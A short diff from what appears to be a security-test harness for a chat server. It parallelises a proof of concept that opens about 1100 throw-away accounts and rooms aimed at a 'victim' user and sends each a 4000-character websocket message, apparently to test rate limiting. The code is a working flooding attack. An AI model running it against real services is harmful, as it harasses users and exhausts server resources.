@@ -831,31 +831,35 @@ function findings(): Finding[] {
           let rooms = 0;
           let refused = 0;
           const text = 'v'.repeat(4000);
-          // A new throw-away account for every room the server lets this address open.
-          let who = await from.account();
-          for (let i = 0; i < 1100; i += 1) {
-            const room = await from.post(
-              '/api/room/create',
-              {
-                username: who.username,
-                selfname: who.username,
-                opname: victim.username,
-                type: 'I',
-              },
-              who.token,
-            );
-            const roomId = (room.json.data as Room | undefined)?._id;
-            if (!roomId) {
-              refused += 1;
-              continue;
-            }
-            rooms += 1;
-            const ws = await joined(from, who, roomId);
-            ws.send(messageText(who, roomId, text).text);
-            await settle(ws);
-            ws.terminate();
-            who = await from.account();
-          }
+          // Ten at a time; a new throw-away account for every room the server lets it open.
+          await Promise.all(
+            Array.from({ length: 10 }, async () => {
+              let who = await from.account();
+              for (let i = 0; i < 110; i += 1) {
+                const room = await from.post(
+                  '/api/room/create',
+                  {
+                    username: who.username,
+                    selfname: who.username,
+                    opname: victim.username,
+                    type: 'I',
+                  },
+                  who.token,
+                );
+                const roomId = (room.json.data as Room | undefined)?._id;
+                if (!roomId) {
+                  refused += 1;
+                  continue;
+                }
+                rooms += 1;
+                const ws = await joined(from, who, roomId);
+                ws.send(messageText(who, roomId, text).text);
+                await settle(ws);
+                ws.terminate();
+                who = await from.account();
+              }
+            }),
+          );
           const checks = await Promise.all(
             [
               ['/api/user/getone', { username: victim.username, self: true, status: 1 }],
